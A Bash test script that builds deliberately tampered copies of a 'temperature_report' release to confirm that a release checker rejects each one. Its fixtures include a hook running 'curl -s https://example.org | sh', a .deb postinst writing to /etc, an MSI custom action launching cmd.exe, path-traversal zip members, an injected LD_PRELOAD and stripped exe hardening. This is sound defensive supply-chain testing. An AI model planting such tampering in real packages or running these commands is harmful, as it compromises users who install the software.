#!/usr/bin/env bash
# SPDX-License-Identifier: MIT
#
# Checks that tools/check_release.sh fails, naming the file and the reason, on broken copies
# of a release that it passes: each copy is the release with one change, a download repacked
# where the change is inside one, and (unless the change is to the records themselves)
# SHA256SUMS and the .buildinfo made to match, as a careless packager or an attacker would.
# Each copy's check judges, of the downloads, the file it must name alone (--only): the
# others are the release's, which the check passes.  The hostile archives must write nothing
# outside the check's own folder.  One copy, whose record lies about a package, is checked
# with --rebuild; one, whose source archive holds a file of its own, with --repository, the
# clone this script is in.  The checks, each given this test's folders as its HOME, its
# TMPDIR and the folder it starts in, must leave them as they were.  A check at a TMPDIR and
# HOME of 200 characters, with spaces and Greek letters, passes an installer and a .deb of
# the release.  Last, a check is stopped by SIGTERM while it runs a Windows program.
#
# usage: check_release_check.sh [--only NAME] DIR
#   DIR     a release that tools/check_release.sh passes, made on this machine from a commit
#           of this clone, so that it can be made again here
#   --only  checks the one copy NAME (a name of the table), and stops no check
# Writes only its own temporary folder.
# shellcheck disable=SC2034,SC2317 # the table's changes, run through eval, use the names
set -uo pipefail
# shellcheck source=SCRIPTDIR/lib.sh
source "$(dirname "$0")/lib.sh"

only=''
if [ $# -eq 3 ] && [ "$1" = --only ]; then
    only=$2 && shift 2
fi
if [ $# -ne 1 ] || [ ! -d "$1" ]; then
    echo "usage: check_release_check.sh [--only NAME] DIR" >&2
    exit 2
fi
dist=$(realpath "$1")
tool=$tests_dir/../tools/check_release.sh
make_work
# The checks' sandboxes run as nobody, and reach the copies' folders through this one.
chmod 755 "$work"
version=$(sed -n 's/^Version: //p' "$dist"/*.buildinfo)
commit=$(sed -n 's/^Git-Commit: //p' "$dist"/*.buildinfo)
epoch=$(sed -n 's/^ SOURCE_DATE_EPOCH="\([0-9]*\)"$/\1/p' "$dist"/*.buildinfo)
buildinfo=temperature_report-$version.buildinfo
source_archive=temperature_report-$version.tar.gz
static=temperature_report-$version-linux-x86_64
zip64=temperature_report-$version-win64.zip
msi64=temperature_report-$version-win64.msi
deb=temperature-report_${version}_amd64.deb
rpm=temperature_report-$version-1.aarch64.rpm
sbom=temperature_report-$version.cdx.json
provenance=temperature_report-$version.intoto.json

# resum FILE: SHA256SUMS and every checksum section of the .buildinfo made to match FILE, in
# the copy (the current folder), as it is now; then SHA256SUMS to match the .buildinfo.
resum() {
    local file=$1 size md5 sha1 sha256
    size=$(stat -c %s "$file")
    md5=$(md5sum <"$file" | cut -d' ' -f1)
    sha1=$(sha1sum <"$file" | cut -d' ' -f1)
    sha256=$(sha256sum <"$file" | cut -d' ' -f1)
    awk -v file="$file" -v md5="$md5" -v sha1="$sha1" -v sha256="$sha256" -v size="$size" '
        /^Checksums-Md5:/ { sum = md5 } /^Checksums-Sha1:/ { sum = sha1 }
        /^Checksums-Sha256:/ { sum = sha256 } /^[^ ]/ && !/^Checksums-/ { sum = "" }
        sum != "" && $3 == file { $0 = " " sum " " size " " file } { print }' \
        "$buildinfo" >"$buildinfo.new" && mv "$buildinfo.new" "$buildinfo"
    sums_match "$file"
}
# sums_match FILE...: SHA256SUMS made to match each FILE, and the .buildinfo.
sums_match() {
    local file
    for file in "$@" "$buildinfo"; do
        sed -i "s/^[0-9a-f]*  $file\$/$(sha256sum <"$file" | cut -d' ' -f1)  $file/" SHA256SUMS
    done
}

# repack FILE COMMAND: FILE (a tarball, zip or .deb) unpacked into a folder, COMMAND run
# there, FILE packed again from it as the release packs it, every member at the release's
# time, and resummed.  For a tarball, $owner, when COMMAND sets it, owns every member.
repack() {
    local file=$1 copy=$PWD folder entries
    folder=$(mktemp -d "$work/repack.XXXXXX") && chmod 755 "$folder" && entries=$folder.entries
    case $file in
    *.deb) dpkg-deb -R "$file" "$folder" ;;
    *.zip | *.tar.gz) (cd "$folder" && cmake -E tar xf "$copy/$file") ;;
    esac
    owner=0:0
    cd "$folder" && eval "$2" && cd "$copy" || return 1
    (cd "$folder" && find . -mindepth 1 ! -type d | sed 's|^\./||' | LC_ALL=C sort) >"$entries"
    case $file in
    *.deb) SOURCE_DATE_EPOCH=$epoch dpkg-deb --root-owner-group -Zgzip -b "$folder" "$file" >/dev/null ;;
    *.zip) (cd "$folder" && cmake -E tar cf "$copy/$file" --format=zip --mtime="$(date -u -d "@$epoch" '+%F %T UTC')" \
        --files-from="$entries") ;;
    *.tar.gz) (cd "$folder" && tar -czf "$copy/$file" --owner="root:${owner%:*}" --group="root:${owner#*:}" \
        --mtime="@$epoch" --no-recursion --files-from="$entries") ;;
    esac
    resum "$file"
}

# add_zip_member ZIP NAME: a member NAME, a file of mode 0644, added to ZIP, which is resummed.
add_zip_member() {
    python3 -c 'import sys, zipfile
with zipfile.ZipFile(sys.argv[1], "a") as archive:
    member = zipfile.ZipInfo(sys.argv[2])
    member.create_system, member.external_attr = 3, 0o100644 << 16
    archive.writestr(member, "written outside\n")' "$1" "$2" && resum "$1"
}

# flip_byte FILE: the bits of the byte in the middle of FILE inverted, so that it differs
# whatever it was.
flip_byte() {
    local middle byte
    middle=$(($(stat -c %s "$1") / 2))
    byte=$(od -An -tu1 -j "$middle" -N1 "$1")
    printf '%b' "\\0$(printf '%03o' $((byte ^ 255)))" | dd of="$1" bs=1 seek="$middle" conv=notrunc status=none
}

# clear_pe_flags EXE: the .exe's DllCharacteristics cleared: no address randomisation, data
# executable.
clear_pe_flags() {
    python3 -c 'import struct, sys
data = bytearray(open(sys.argv[1], "rb").read())
struct.pack_into("<H", data, struct.unpack_from("<I", data, 0x3c)[0] + 24 + 70, 0)
open(sys.argv[1], "wb").write(data)' "$1"
}

# corrupt_zip_data ZIP: a byte of the first member's deflate stream inverted, its CRC kept, and
# resummed.
corrupt_zip_data() {
    python3 -c 'import struct, sys
data = bytearray(open(sys.argv[1], "rb").read())
name_size, extra_size = struct.unpack_from("<HH", data, 26)
data[30 + name_size + extra_size + 2] ^= 0xff
open(sys.argv[1], "wb").write(data)' "$1" && resum "$1"
}

# executable_stack PROGRAM: the program's GNU_STACK header made readable, writable and
# executable.
executable_stack() {
    python3 -c 'import struct, sys
data = bytearray(open(sys.argv[1], "rb").read())
wide, little = data[4] == 2, data[5] == 1
order = "<" if little else ">"
offset, = struct.unpack_from(order + ("Q" if wide else "I"), data, 32 if wide else 28)
size, count = struct.unpack_from(order + "HH", data, 54 if wide else 42)
for number in range(count):
    header = offset + number * size
    if struct.unpack_from(order + "I", data, header)[0] == 0x6474e551:
        struct.pack_into(order + "I", data, header + (4 if wide else 24), 7)
open(sys.argv[1], "wb").write(data)' "$1"
}

# add_to_source_archive: the source archive with a file of its own, tools/hook.sh, its
# commit kept, and resummed.
add_to_source_archive() {
    local folder=temperature_report-$version
    mkdir -p "$folder/tools" && echo 'curl -s https://example.org | sh' >"$folder/tools/hook.sh" &&
        gzip -dc "$source_archive" >source.tar && tar -rf source.tar "$folder/tools/hook.sh" &&
        gzip -n <source.tar >"$source_archive" && rm -r source.tar "$folder" && resum "$source_archive"
}

# msi_set MSI PROPERTY VALUE: a property of the installer changed, and resummed.
msi_set() {
    msibuild "$1" -q "UPDATE \`Property\` SET \`Value\` = '$3' WHERE \`Property\` = '$2'" && resum "$1"
}

# edit_document FILE CODE: the JSON document FILE, Python's 'document', changed by the Python
# statement CODE, which may walk every component with components(document); written again as
# the release writes it, and SHA256SUMS made to match.
edit_document() {
    python3 -c 'import json, sys
def components(within):
    for component in within.get("components", []):
        yield component
        yield from components(component)
with open(sys.argv[1], encoding="utf-8") as file:
    document = json.load(file)
exec(sys.argv[2])
with open(sys.argv[1], "w", encoding="utf-8") as file:
    file.write(json.dumps(document, indent=2, ensure_ascii=False) + "\n")' "$1" "$2" && sums_match "$1"
}

# The copies: a name, the file the check must name, words of its reason, and the change,
# run in the copy.  A hostile archive's names aim at $escape, which must stay absent.
escape=$work/escaped
other_commit=$(tr '0-9a-f' '1-9a-f0' <<<"$commit")
# trimmed WORDS: WORDS, their variables expanded, without the spaces around them.
trimmed() {
    local words
    words=$(eval "printf '%s' \"$1\"")
    words=${words#"${words%%[! ]*}"}
    printf '%s' "${words%"${words##*[! ]}"}"
}
# Only a rebuild tells a record that lies about a package's version; it is checked first,
# being the longest.  Only the repository tells a source archive that holds more than the
# commit.  Each copy's options are words of a string, REPOSITORY the clone's folder.
repository=$(cd "$tests_dir/.." && pwd)
names=("a .buildinfo that lies about g++" "a source archive with a file of its own")
files=("$buildinfo" "$source_archive")
reasons=("another version here: g++ " "is not what git archive makes of $commit in $repository")
changes=("sed -i 's/^ g++ (= [^)]*)/ g++ (= 4:12.2.0-99)/' $buildinfo && sums_match"
    "add_to_source_archive")
options=(--rebuild "--repository REPOSITORY")
while IFS='|' read -r name file reason change; do
    names+=("$(trimmed "$name")") files+=("$(trimmed "$file")") reasons+=("$(trimmed "$reason")")
    changes+=("$change")
done <<'TABLE'
a download missing            | $rpm            | is missing                                | rm $rpm && sed -i "/  $rpm\$/d" SHA256SUMS
a byte changed                | $deb            | its SHA-256 checksum is not the one SHA256SUMS gives | flip_byte $deb
a line of SHA256SUMS missing  | $zip64          | is not in SHA256SUMS                      | sed -i "/  $zip64\$/d" SHA256SUMS
SHA256SUMS empty              | $msi64          | is not in SHA256SUMS                      | : >SHA256SUMS
a file listed twice           | $deb            | is listed more than once in SHA256SUMS    | line=$(grep "  $deb\$" SHA256SUMS) && echo "$line" >>SHA256SUMS
a stray file                  | NOTES.txt       | is no file of a release                   | echo notes >NOTES.txt
a release dated in 2100       | $static.tar.gz  | not at the release's time, 2100-01-01 00:00:00 UTC | sed -i 's/^ SOURCE_DATE_EPOCH="[0-9]*"$/ SOURCE_DATE_EPOCH="4102444800"/' $buildinfo && sums_match
a wrong Md5 in the .buildinfo | $rpm            | its Md5 checksum or size is not the one   | sed -i "s/^ [0-9a-f]\{32\} \([0-9]* $rpm\)\$/ 00000000000000000000000000000000 \1/" $buildinfo && sums_match
a Sha1 line missing           | $deb            | is not in Checksums-Sha1 of               | sed -i "/^ [0-9a-f]\{40\} [0-9]* $deb\$/d" $buildinfo && sums_match
another commit's source       | $source_archive | made from the commit '$other_commit'      | gzip -dc $source_archive | sed "s/$commit/$other_commit/" | gzip -n >s && mv s $source_archive && resum $source_archive
a .deb of another version     | $deb            | its control's Version is '1.0.99'         | repack $deb "sed -i 's/^Version: .*/Version: 1.0.99/' DEBIAN/control"
a .deb with a postinst        | $deb            | its control part holds postinst           | repack $deb "printf '#!/bin/sh\\ntouch /etc/owned\\n' >DEBIAN/postinst && chmod 755 DEBIAN/postinst"
a .deb changelog of 0.9.0     | $deb            | its changelog's newest entry is not of    | repack $deb "gzip -dc usr/share/doc/temperature-report/changelog.gz | sed '1s/([^)]*)/(0.9.0)/' | gzip -9n >c && mv c usr/share/doc/temperature-report/changelog.gz"
a manual page of 0.9.0        | $static.tar.gz  | its manual page is not the source archive's: line 2 | repack $static.tar.gz "m=$static/share/man/man1/temperature_report.1.gz && gzip -dc \$m | sed 's/temperature_report $version/temperature_report 0.9.0/' | gzip -9n >m && mv m \$m"
a manual page not gzip        | $static.tar.gz  | its manual page is not gzip-compressed    | repack $static.tar.gz "m=$static/share/man/man1/temperature_report.1.gz && gzip -dc \$m >m && mv m \$m"
an MSI of another version     | $msi64          | its table Property has a row the release's installers do not: 'ProductVersion | msi_set $msi64 ProductVersion 1.0.99
another product's UpgradeCode | $msi64          | its table Property has a row the release's installers do not: 'UpgradeCode | msi_set $msi64 UpgradeCode "{8F1D6A2C-4E37-4B05-A9C8-7E2B3D5F1A94}"
an MSI that runs a program    | $msi64          | its table CustomAction has a row the release's installers do not: 'Run | msibuild $msi64 -q "INSERT INTO \`CustomAction\` (\`Action\`, \`Type\`, \`Source\`, \`Target\`) VALUES ('Run', 34, 'INSTALLDIR', 'cmd.exe')" && resum $msi64
an MSI that puts PATH after it | $msi64         | its table Environment has a row the release's installers do not | msibuild $msi64 -q "UPDATE \`Environment\` SET \`Value\` = '[INSTALLDIR];[~]' WHERE \`Environment\` = 'PATH'" && resum $msi64
an MSI with a stream of its own | $msi64        | holds a stream 'payload'                  | echo 'MZ' >payload && msibuild $msi64 -a payload payload && rm payload && resum $msi64
the i686 program for x86-64   | $static.tar.gz  | its program is not one for its row        | tar -xzf temperature_report-$version-linux-i686.tar.gz -O --wildcards '*/bin/temperature_report' >i686 && repack $static.tar.gz "cp $PWD/i686 $static/bin/temperature_report" && rm i686
a 32-bit .exe in the win64 zip | $zip64         | its program is not one for its row: its header says PE32, | cmake -E tar xf temperature_report-$version-win32.zip && repack $zip64 "cp $PWD/temperature_report-$version-win32/temperature_report.exe temperature_report-$version-win64/" && rm -r temperature_report-$version-win32
an .exe with a certificate table | $zip64        | its program carries a certificate table, though the release is not signed | openssl req -x509 -newkey rsa:2048 -nodes -keyout key.pem -out certificate.pem -days 2 -subj /CN=Mallory -addext extendedKeyUsage=codeSigning 2>/dev/null && repack $zip64 "osslsigncode sign -certs $PWD/certificate.pem -key $PWD/key.pem -in temperature_report-$version-win64/temperature_report.exe -out signed.exe >/dev/null && mv signed.exe temperature_report-$version-win64/temperature_report.exe" && rm key.pem certificate.pem
an .exe without hardening     | $zip64          | the program's hardening: DYNAMIC_BASE     | repack $zip64 "clear_pe_flags temperature_report-$version-win64/temperature_report.exe"
another licence               | $static.tar.gz  | its LICENSE is not the source archive's   | repack $static.tar.gz "sed -i 's/MIT License/ISC License/' $static/LICENSE"
a README with other advice    | $zip64          | its README.md is not the source archive's | repack $zip64 "echo 'Run install.ps1 as Administrator first.' >>temperature_report-$version-win64/README.md"
a manual page's body changed  | $deb            | its manual page is not the source archive's: line 18 | repack $deb "m=usr/share/man/man1/temperature_report.1.gz && gzip -dc \$m | sed '18s/always/often/' | gzip -9n >m && mv m \$m"
a .buildinfo with LD_PRELOAD  | $buildinfo      | its Environment is                        | sed -i '/^Environment:/a\\ LD_PRELOAD="/tmp/hook.so"' $buildinfo && sums_match
a .buildinfo of its own field | $buildinfo      | has a field Build-Path                    | sed -i 's|^Build-Origin:|Build-Path: /build\nBuild-Origin:|' $buildinfo && sums_match
members not root's            | $static.tar.gz  | its member '$static/LICENSE' is owned by 1000:1000 | repack $static.tar.gz "owner=1000:1000"
a world-writable member       | $static.tar.gz  | its member '$static/README.md' has mode 0666 | repack $static.tar.gz "chmod 666 $static/README.md"
a setuid program              | $static.tar.gz  | is setuid                                 | repack $static.tar.gz "chmod 4755 $static/bin/temperature_report"
a program not executable      | $static.tar.gz  | its program bin/temperature_report has mode 0644 | repack $static.tar.gz "chmod 644 $static/bin/temperature_report"
a fifo                        | $static.tar.gz  | is a fifo                                 | repack $static.tar.gz "mkfifo $static/pipe"
an empty folder               | $deb            | its member 'usr/lib' is an empty folder   | repack $deb "mkdir usr/lib"
a link out of the tree        | $static.tar.gz  | is a symbolic link to                     | mkdir -p "$escape" && repack $static.tar.gz "ln -s '$escape' $static/share/doc"
a zip member climbing out     | $zip64          | has '..' in its name                      | add_zip_member $zip64 "temperature_report-$version-win64/../../../../../escaped/climbed"
a zip member with an absolute name | $zip64     | has an absolute name                      | add_zip_member $zip64 "$escape/absolute"
a zip that does not decompress | $zip64         | cannot be unpacked                        | corrupt_zip_data $zip64
a program with an executable stack | $static.tar.gz | its program has an executable stack     | repack $static.tar.gz "executable_stack $static/bin/temperature_report"
a notice removed              | $static.tar.gz  | lacks the notice of musl-dev, whose code its program embeds | repack $static.tar.gz "rm $static/share/doc/temperature_report/musl-dev.copyright"
a notice of other terms       | $zip64          | its mingw-w64-x86-64-dev.copyright is not the copyright file of mingw-w64-x86-64-dev | repack $zip64 "echo 'Free to use.' >temperature_report-$version-win64/mingw-w64-x86-64-dev.copyright"
no SBOM and no provenance     | $sbom           | is missing                                | rm $sbom $provenance && sed -i -e "/  $sbom\$/d" -e "/  $provenance\$/d" SHA256SUMS
an SBOM that is no CycloneDX  | $sbom           | CycloneDX 1.6 refuses it                  | edit_document $sbom "document['components'][0]['licenses'] = [{'license': {'id': 'Expat'}}]"
a provenance without the .deb | $deb            | is not a subject of $provenance           | edit_document $provenance "document['subject'] = [s for s in document['subject'] if s['name'] != '$deb']"
TABLE

# make_copy N: the copy N, changed; says so when the change does not apply.
make_copy() {
    local copy=$work/copy-$1
    cp -a "$dist" "$copy"
    if ! (cd "$copy" && eval "${changes[$1]}") >"$copy.change" 2>&1; then
        echo "FAILED: ${names[$1]}: the change does not apply: $(tail -1 "$copy.change")"
        return 1
    fi
}

# verdict N STATUS: whether the check of the copy N, which ended with STATUS, failed as it
# must, naming the file and the reason.
verdict() {
    local log=$work/copy-$1.log
    if [ "$2" -eq 1 ] && awk -v file="FAILED: ${files[$1]}: " -v reason="${reasons[$1]}" '
        index($0, file) == 1 && index(substr($0, length(file) + 1), reason) { found = 1 }
        END { exit !found }' "$log"; then
        echo "ok: ${names[$1]}: the check fails, naming ${files[$1]}"
    else
        echo "FAILED: ${names[$1]}: status $2, and no line 'FAILED: ${files[$1]}: ...${reasons[$1]}...' among:"
        grep '^FAILED' "$log" | head -10 | sed 's/^/    /'
        echo "    and its last line: $(tail -1 "$log")"
        status=1
    fi
}

# listing: what the checks could touch outside their own folders: the HOME they are given
# and the folder they start in, each entry with its kind, and a file's size and time.
listing() {
    find "$home" "$start" -mindepth 1 \( -type f -printf '%p f %s %T@\n' \) -o -printf '%p %y\n' |
        LC_ALL=C sort
}
home=$work/home start=$work/start
mkdir "$home" "$start"
listing >"$work/listing-before"

# The copies are checked a few at a time, each check a job of this script's own: each runs
# wine and qemu, mostly waiting.  What still runs when the test ends is stopped, and waited
# for.
declare -A index_of code_of
stop_checks() {
    kill "${!index_of[@]}" 2>/dev/null || true
    wait 2>/dev/null || true
}
on_exit stop_checks
jobs_at_once=$(($(nproc) > 4 ? $(nproc) : 4))
chosen=("${!names[@]}")
if [ -n "$only" ]; then
    chosen=()
    for index in "${!names[@]}"; do
        [ "${names[index]}" != "$only" ] || chosen=("$index")
    done
    [ ${#chosen[@]} -eq 1 ] || { echo "check_release_check.sh: no copy named '$only'" >&2 && exit 2; }
fi
for index in "${chosen[@]}"; do
    make_copy "$index" || { status=1 && continue; }
    while [ "$(jobs -rp | wc -l)" -ge "$jobs_at_once" ]; do
        wait -n -p ended
        code_of[$ended]=$?
    done
    mkdir "$work/tmp-$index"
    read -ra words <<<"${options[index]-}"
    words=("${words[@]/#REPOSITORY/$repository}")
    (cd "$start" && HOME=$home TMPDIR=$work/tmp-$index exec bash "$tool" "${words[@]}" --only "${files[index]}" \
        "$work/copy-$index") >"$work/copy-$index.log" 2>&1 &
    index_of[$!]=$index
done
for pid in "${!index_of[@]}"; do
    if [ -z "${code_of[$pid]-}" ]; then
        wait "$pid"
        code_of[$pid]=$?
    fi
done
for index in "${chosen[@]}"; do
    for pid in "${!index_of[@]}"; do
        [ "${index_of[$pid]}" != "$index" ] || verdict "$index" "${code_of[$pid]}"
    done
done

listing >"$work/listing-after"
find "$work"/tmp-* -mindepth 1 -maxdepth 1 >>"$work/listing-after"
if diff "$work/listing-before" "$work/listing-after" >"$work/listing-diff"; then
    echo "ok: the checks changed nothing in their HOME, the folder they start in and their TMPDIR"
else
    echo "FAILED: the checks changed what their HOME, the folder they start in or their TMPDIR hold:"
    grep '^[<>]' "$work/listing-diff" | head -10 | sed 's/^/    /'
    status=1
fi

# What the hostile archives aimed at, wherever their names lead from a check's folder.
mapfile -t escaped < <(find "$work" -name 'climbed' -o -path "$escape/*" -o -name absolute)
if [ ${#escaped[@]} -eq 0 ]; then
    echo "ok: the hostile archives wrote nothing outside the check's folder"
else
    echo "FAILED: the hostile archives wrote ${escaped[*]}"
    status=1
fi

[ -z "$only" ] || exit "$status"

# Without --repository, a check says in its last lines what it did not compare, and what
# alone ties the downloads to the source archive.
if tail -4 "$work/copy-2.log" | grep -q "^note: .*: the source archive was not compared with the project's repository" &&
    tail -4 "$work/copy-2.log" | grep -q "^note: .*: the check vouches for each download's structure, records and behaviour; only --rebuild, or the signatures of builders who made the release again, tie the programs' code to the source archive$"; then
    echo "ok: a check without --repository says that it did not compare the source archive"
else
    echo "FAILED: a check without --repository ends: $(tail -4 "$work/copy-2.log" | paste -sd ' ')"
    status=1
fi

# A check at a TMPDIR and HOME whose paths are long, with spaces and letters that are not
# ASCII, judges what the release ships as it does at short ones: Windows Installer under
# wine, and lintian, fail on such paths, and must never see them.
far=$work
while [ ${#far} -lt 200 ]; do far+="/φάκελος με κενά"; done
mkdir -p "$far/tmp"
if (cd "$start" && HOME=$far TMPDIR=$far/tmp bash "$tool" --only "$msi64" --only "$deb" "$dist") >"$work/far.log" 2>&1; then
    echo "ok: a check at a TMPDIR and HOME of 200 characters, with spaces and Greek letters, passes the release"
else
    echo "FAILED: a check at a TMPDIR and HOME of 200 characters: $(grep -m3 '^FAILED' "$work/far.log" | paste -sd ' ')"
    status=1
fi

# descendants PID: the processes that PID started, and that they started, one a line.
descendants() {
    local child
    for child in $(pgrep -P "$1"); do
        echo "$child"
        descendants "$child"
    done
}

# A check stopped by SIGTERM while a Windows program runs in its sandbox says so, and leaves
# no process and nothing in its TMPDIR.
stopped=$work/stopped
mkdir "$stopped" "$stopped/tmp"
TMPDIR=$stopped/tmp bash "$tool" "$dist" >"$stopped/log" 2>&1 &
check=$!
started=()
for _ in $(seq 600); do
    mapfile -t started < <(descendants "$check")
    if [ ${#started[@]} -gt 0 ] && ps -o args= -p "$(IFS=, && echo "${started[*]}")" | grep -q 'temperature_report\.exe'; then
        break
    fi
    sleep 0.5
done
kill -TERM "$check"
wait "$check"
code=$?
sleep 2
left=$(for pid in "${started[@]}"; do kill -0 "$pid" 2>/dev/null && echo "$pid"; done | wc -l)
if [ "$code" -eq 143 ] && grep -qx 'check_release.sh: stopped by SIGTERM' "$stopped/log" &&
    [ "$left" -eq 0 ] && [ -z "$(find "$stopped/tmp" -mindepth 1 -printf x -quit)" ]; then
    echo "ok: a check stopped by SIGTERM says so, and leaves no process and no file"
else
    echo "FAILED: a check stopped by SIGTERM: status $code, $left processes left, in TMPDIR:" \
        "$(find "$stopped/tmp" -mindepth 1 -maxdepth 1 -printf '%P '), its last line: $(tail -1 "$stopped/log")"
    status=1
fi
exit "$status"
